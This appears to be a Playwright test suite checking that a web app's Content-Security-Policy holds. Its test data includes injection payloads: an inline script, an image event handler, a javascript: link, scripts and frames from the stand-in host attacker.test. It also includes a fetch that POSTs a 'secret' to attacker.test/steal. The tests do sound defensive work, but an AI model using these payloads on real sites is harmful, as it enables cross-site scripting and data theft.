// The built app runs under its Content-Security-Policy: its own screens break no rule of it, and
// what an attacker might slip into the page does not run.
import type { Page } from '@playwright/test';
import { answerServer } from './support/server';
import { expect, openApp, test } from './support/app';

const TOKEN = 'tok-csp-7d31a2';

/** Keeps every policy violation the page reports, from before the app's first script. */
async function watchViolations(page: Page) {
  // An init script runs in each new document before the page's own scripts, so violations raised
  // while the app is still loading are caught too. That holds only if this helper is awaited
  // before openApp, as the tests here do.
  await page.addInitScript(() => {
    const seen: string[] = [];
    // The window property and the listener share one array, so later pushes show up in every later
    // read.
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
  });
  // Hands back a reader, not a list: each call copies the array as it stands at that moment, which
  // lets expect.poll call it repeatedly.
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
}

const policyOf = (page: Page) => page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');

test.beforeEach(({ secrets }) => {
  secrets.add(TOKEN);
});

test('the app carries the policy and its screens, fonts and the demo camera break none of it', async ({ page }) => {
  const violations = await watchViolations(page);
  await answerServer(page, {
    '/Student/init': { success: true, data: { in_status: 0, nfc_id_scan: false, confidence_score: 0.8, action_button: { dialog: {} } } },
    '/student_matching/create_document': { success: true, data: { customer_id: 'CUST-1' } },
  });
  await openApp(page, { store: { token: TOKEN }, profile: { captureDelayMs: 100 } });

  // The whole policy is compared as one exact string, so even a reordered directive or a changed
  // space fails here.
  expect(await policyOf(page)).toBe(
    "default-src 'none'; script-src 'self' 'wasm-unsafe-eval'; style-src 'self'; img-src 'self' data: blob:; font-src 'self'; " +
      "connect-src 'self' http://api.test; worker-src 'self' blob:; manifest-src 'self'; object-src 'none'; frame-src 'none'; " +
      "base-uri 'none'; form-action 'none'",
  );
  await page.getByRole('button', { name: 'البطاقة الوطنية الموحدة' }).click();
  await expect(page.getByRole('heading', { name: 'صورة الجانب الأمامي' })).toBeVisible();
  await expect(page.getByRole('dialog').getByRole('button', { name: 'استمرار' })).toBeVisible();
  // The sample text matters: check() looks at the faces needed for those characters, and gives
  // false while a declared one is still unloaded.
  expect(await page.evaluate(() => document.fonts.check('16px "Noto Kufi Arabic"', 'تأكيد'))).toBe(true);
  // Read last, so that violations from the camera, the sheet and the fonts are all counted.
  expect(await violations()).toEqual([]);
});

/**
 * Each row holds a test name, a function run inside the page, and the directive expected to stop
 * it. Playwright sends the function as source text, so it can't use variables from this module;
 * the marker comes in as an argument.
 */
const INJECTIONS: [string, (marker: string) => void, string][] = [
  [
    'an inline script',
    (marker) => {
      const script = document.createElement('script');
      script.textContent = `window["${marker}"] = true`;
      document.body.append(script);
    },
    'script-src-elem',
  ],
  [
    'an event handler in injected markup',
    (marker) => {
      // Markup inserted this way doesn't run script elements, but its event handlers could run.
      // The policy allows data: images, so img-src stays out of the way, and with both handlers
      // set one fires whether the image loads or fails.
      document.body.insertAdjacentHTML('beforeend', `<img src="data:," onload="window['${marker}'] = true" onerror="window['${marker}'] = true">`);
    },
    'script-src-attr',
  ],
  [
    'a javascript: link',
    (marker) => {
      const link = document.createElement('a');
      link.href = `javascript:window["${marker}"] = true`;
      document.body.append(link);
      // Adding the link runs nothing by itself; the click starts the javascript: navigation that
      // the policy has to stop.
      link.click();
    },
    'script-src-elem',
  ],
  [
    'a script from another origin',
    (marker) => {
      const script = document.createElement('script');
      script.src = `https://attacker.test/${marker}.js`;
      document.body.append(script);
    },
    'script-src-elem',
  ],
  [
    'a frame',
    (marker) => {
      const frame = document.createElement('iframe');
      frame.src = `https://attacker.test/${marker}`;
      document.body.append(frame);
    },
    'frame-src',
  ],
];

for (const [name, inject, directive] of INJECTIONS) {
  test(`${name} is blocked`, async ({ page }) => {
    const violations = await watchViolations(page);
    await answerServer(page, {});
    await openApp(page);
    await expect(page.getByRole('button', { name: 'ابدأ' })).toBeVisible();

    await page.evaluate(inject, 'injectedRan');
    // Violation events arrive asynchronously, hence the poll. The trailing space in the pattern
    // ends the directive name, so "script-src" would not pass for "script-src-elem".
    await expect.poll(violations).toContainEqual(expect.stringMatching(new RegExp(`^${directive} `)));
    // The property read here must carry the same name as the marker passed to inject above.
    expect(await page.evaluate(() => (window as unknown as Record<string, unknown>).injectedRan)).toBeUndefined();
    // The app goes on working.
    await page.getByRole('button', { name: 'ابدأ' }).click();
    await expect(page.getByRole('textbox', { name: 'اسم المستخدم' })).toBeVisible();
  });
}

test('a request to an origin other than the server is blocked before it leaves', async ({ page }) => {
  const violations = await watchViolations(page);
  const sent: string[] = [];
  // Records any request that gets as far as the network layer; the empty list below shows that
  // none did.
  await page.route('https://attacker.test/**', (route) => {
    sent.push(route.request().url());
    return route.fulfill({ body: 'x' });
  });
  await answerServer(page, {});
  await openApp(page);
  await expect(page.getByRole('button', { name: 'ابدأ' })).toBeVisible();

  // A blocked fetch rejects, and a rejection would make evaluate throw, so both outcomes are
  // turned into strings to compare.
  const outcome = await page.evaluate(() => fetch('https://attacker.test/steal', { method: 'POST', body: 'secret' }).then(() => 'sent', (error: Error) => error.name));
  expect(outcome).toBe('TypeError');
  expect(sent).toEqual([]);
  expect(await violations()).toContainEqual('connect-src https://attacker.test/steal');
});
